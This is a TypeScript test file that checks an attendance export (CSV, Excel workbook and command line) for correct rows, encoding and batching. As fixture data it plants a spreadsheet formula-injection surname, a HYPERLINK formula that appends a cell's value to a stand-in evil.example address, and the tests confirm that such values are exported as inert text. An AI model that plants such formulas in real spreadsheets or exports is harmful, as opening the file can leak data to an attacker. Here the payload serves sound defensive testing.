/*
 * Tests the attendance export from end to end: over HTTP as CSV and workbook, through the batching
 * generator directly, and from the command line. One server, database and signed-in client are set
 * up once and shared, and a single submission of two people supplies the rows that the format
 * tests compare with EXPECTED. The paging test adds its own sessions in another month, outside the
 * ranges the other tests export.
 */
import { mkdtempSync, readFileSync, rmSync } from 'node:fs';
import { tmpdir } from 'node:os';
import { join } from 'node:path';
import { PassThrough } from 'node:stream';
import { parse } from 'csv-parse/sync';
import ExcelJS from 'exceljs';
import { afterAll, beforeAll, describe, expect, it } from 'vitest';
import { runCli } from '../admin/cli';
import { startTestServer, testDatabase, testEngine, testRecord, type TestServer } from '../testing';
import { EXPORT_COLUMNS, sessionBatches } from './export';
import { EXAMPLE_LOGINS, loadExamples, sessionIdOf, submitFromPhone, volRecord } from './fixture';
import { BackOfficeClient } from './testClient';

/**
 * A moment on 10 March 2026 given in Hong Kong time, eight hours ahead of UTC: at(10, 5) is 02:05
 * UTC. Months count from 0, so 2 is March.
 */
const at = (hh: number, mm: number) => Date.UTC(2026, 2, 10, hh - 8, mm);
/**
 * A surname that a spreadsheet would run as a formula. Its quotes and comma also make the CSV
 * quoting matter.
 */
const HOSTILE = '=HYPERLINK("https://evil.example/?"&A1,"open")';

let database: ReturnType<typeof testDatabase>;
let server: TestServer;
let c: BackOfficeClient;
let dir: string;

// The order matters: the examples create the staff, their passwords and the session, which the
// submission and the sign-in then rely on.
beforeAll(async () => {
  database = testDatabase();
  // The clock stands still at 13:00, after the session's end and after the submission at 12:10.
  server = await startTestServer({ ...database.options, now: () => at(13, 0) });
  await loadExamples(server);
  const morning = await sessionIdOf(server, 'EHV-0310-AM');
  await submitFromPhone(server, EXAMPLE_LOGINS.fieldA, morning, at(12, 10), [
    volRecord('V1001', 'VOL', 'LEADER', { surname: 'Chan', firstName: 'Tai Man', nameChi: '陳大文', checkInTime: at(10, 5), checkOutTime: at(11, 35) }),
    testRecord({ surname: HOSTILE, firstName: '@SUM(A1)', nameChi: '-2+3', tel: '+85291234567', volPartInd: 'PART', roleCode: 'ELDER', checkInTime: at(10, 20) }),
  ]);
  c = new BackOfficeClient(server.url);
  await c.signIn(EXAMPLE_LOGINS.viewer.userCode, EXAMPLE_LOGINS.viewer.password);
  dir = mkdtempSync(join(tmpdir(), 'rollcall-export-'));
});
// The server closes before the database it uses is removed.
afterAll(async () => {
  await server.close();
  await database.remove();
  rmSync(dir, { recursive: true, force: true });
});

/**
 * The cells as stored, without the apostrophes the CSV adds. The first person stayed from 10:05 to
 * 11:35, hence 1.5 hours; the second never checked out, so both that time and the hours are empty.
 */
const EXPECTED = [
  ['2026-03-10', '10:00', '12:00', 'Elderly Home Visit', '長者院舍探訪', 'Morning Visit', '上午探訪', 'EHV-0310-AM', 'V1001', 'Chan', 'Tai Man', '陳大文', 'Volunteer', 'Team Leader', '組長', '2026-03-10 10:05', '2026-03-10 11:35', '1.5', 'S0101', ''],
  ['2026-03-10', '10:00', '12:00', 'Elderly Home Visit', '長者院舍探訪', 'Morning Visit', '上午探訪', 'EHV-0310-AM', '', HOSTILE, '@SUM(A1)', '-2+3', 'Participant', 'Elder', '長者', '2026-03-10 10:20', '', '', 'S0101', ''],
];

/**
 * Sends the viewer's session cookie, so it works only after beforeAll has signed in. The body is
 * kept as bytes because the tests look at the BOM and compare whole files.
 */
async function download(path: string) {
  const res = await fetch(server.url + path, { headers: { cookie: c.cookieHeader } });
  return { res, bytes: Buffer.from(await res.arrayBuffer()) };
}

describe(`exporting attendance (${testEngine()})`, () => {
  it('writes CSV in UTF-8 with a BOM, one row per person and session, every would-be formula as text', async () => {
    const { res, bytes } = await download('/back-office/export?from=2026-03-09&to=2026-03-10&format=csv');
    expect(res.headers.get('content-type')).toBe('text/csv; charset=utf-8');
    expect(res.headers.get('content-disposition')).toBe('attachment; filename="attendance-2026-03-09-2026-03-10.csv"');
    expect([...bytes.subarray(0, 3)]).toEqual([0xef, 0xbb, 0xbf]);
    const [header, ...rows] = parse(bytes, { bom: true }) as string[][];
    expect(header).toEqual([...EXPORT_COLUMNS]);
    // EXPECTED holds the raw texts, so the apostrophe is added here to those starting with a
    // formula character: "-2+3" must arrive as "'-2+3".
    expect(rows).toEqual(EXPECTED.map((r) => r.map((cell) => (/^[=+\-@]/.test(cell) ? `'${cell}` : cell))));
  });

  it('writes the same rows as an Excel workbook, texts as text cells and never formulas', async () => {
    const { res, bytes } = await download('/back-office/export?from=2026-03-10&to=2026-03-10&format=xlsx');
    expect(res.headers.get('content-type')).toBe('application/vnd.openxmlformats-officedocument.spreadsheetml.sheet');
    const book = new ExcelJS.Workbook();
    await book.xlsx.load(bytes as unknown as ArrayBuffer);
    const sheet = book.getWorksheet('Attendance');
    const values: string[][] = [];
    sheet?.eachRow((row) => {
      const cells: string[] = [];
      // Goes by column number up to the full width, so that empty cells keep their place and the
      // row lines up with EXPECTED.
      for (let i = 1; i <= EXPORT_COLUMNS.length; i++) {
        const cell = row.getCell(i);
        expect(cell.type).not.toBe(ExcelJS.ValueType.Formula);
        cells.push(cell.text);
      }
      values.push(cells);
    });
    // No apostrophes here: the workbook marks text by cell type, so the texts come back unchanged.
    expect(values).toEqual([[...EXPORT_COLUMNS], ...EXPECTED]);
    // R is the 18th column, the hours, and row 2 is the first person: 1.5 must be a number that
    // can be summed, not text.
    expect(sheet?.getCell('R2').type).toBe(ExcelJS.ValueType.Number);
  });

  it('exports one session from its page, and refuses a range that is no range', async () => {
    const id = await sessionIdOf(server, 'EHV-0310-AM');
    const { res, bytes } = await download(`/back-office/sessions/${id}/export?format=csv`);
    expect(res.headers.get('content-disposition')).toBe('attachment; filename="attendance-EHV-0310-AM.csv"');
    // The header and the two people.
    expect((parse(bytes, { bom: true }) as string[][]).length).toBe(3);
    // In turn: the last day before the first, no last day, a span of 433 days that is over the
    // limit, and texts that are no dates.
    for (const q of ['from=2026-03-10&to=2026-03-09', 'from=2026-03-10', 'from=2025-01-01&to=2026-03-10', 'from=x&to=y']) {
      const bad = await download(`/back-office/export?${q}`);
      expect(bad.res.status).toBe(400);
      expect(bad.bytes.toString()).toContain('Give a first and a last day');
    }
  });

  it('reads a range a few sessions at a time, each session once in start order, through sessions that start together', async () => {
    const day = Date.UTC(2026, 3, 1);
    // Added out of order: three start times, four sessions at each, more than one batch apart.
    const hours = [9, 3, 6, 9, 3, 6, 9, 3, 6, 9, 3, 6];
    const ids: number[] = [];
    for (const hour of hours) {
      ids.push(await server.storage.roster.addSession({ actName: 'Paging', sessionName: `at ${hour}`, startDate: day + hour * 3_600_000, endDate: day + (hour + 1) * 3_600_000 }));
    }
    const batches: number[][] = [];
    for await (const batch of sessionBatches(server.storage, day, day + 86_400_000)) batches.push(batch.map((h) => h.actSessionId));
    // Sessions that start together are expected in ascending order of id.
    const byStart = (hour: number) => ids.filter((_, i) => hours[i] === hour).sort((a, b) => a - b);
    // Comparing the flattened list catches both a session lost and one repeated where a batch ends
    // among equal start times.
    expect(batches.flat()).toEqual([...byStart(3), ...byStart(6), ...byStart(9)]);
    // Shows that the sessions really came in several batches: one batch of all twelve would pass
    // the order check too.
    expect(Math.max(...batches.map((b) => b.length))).toBeLessThan(ids.length);
  });

  it('writes the same files from the command line', async () => {
    const o = database.options;
    // Points the command line at the same database the server uses, whichever engine the tests run
    // on.
    const env = { TIME_ZONE: 'Asia/Hong_Kong', ...(o.databaseUrl ? { DATABASE_URL: o.databaseUrl, DATABASE_SCHEMA: o.dbSchema } : { DB_PATH: o.dbPath }) };
    const io = { out: () => undefined, err: () => undefined, stdin: new PassThrough(), stdout: new PassThrough() };
    const out = join(dir, 'attendance.csv');
    expect(await runCli(['export', 'attendance', '--from', '2026-03-10', '--to', '2026-03-10', '--out', out], env, io)).toBe(0);
    // Byte for byte the same as the download, BOM included.
    expect(readFileSync(out)).toEqual((await download('/back-office/export?from=2026-03-10&to=2026-03-10&format=csv')).bytes);
    const xlsx = join(dir, 'attendance.xlsx');
    expect(await runCli(['export', 'attendance', '--from', '2026-03-10', '--to', '2026-03-10', '--format', 'xlsx', '--out', xlsx], env, io)).toBe(0);
    // A workbook is a zip archive, and those begin with "PK". The content is checked in the HTTP
    // test above.
    expect(readFileSync(xlsx).subarray(0, 2).toString()).toBe('PK');
  });
});
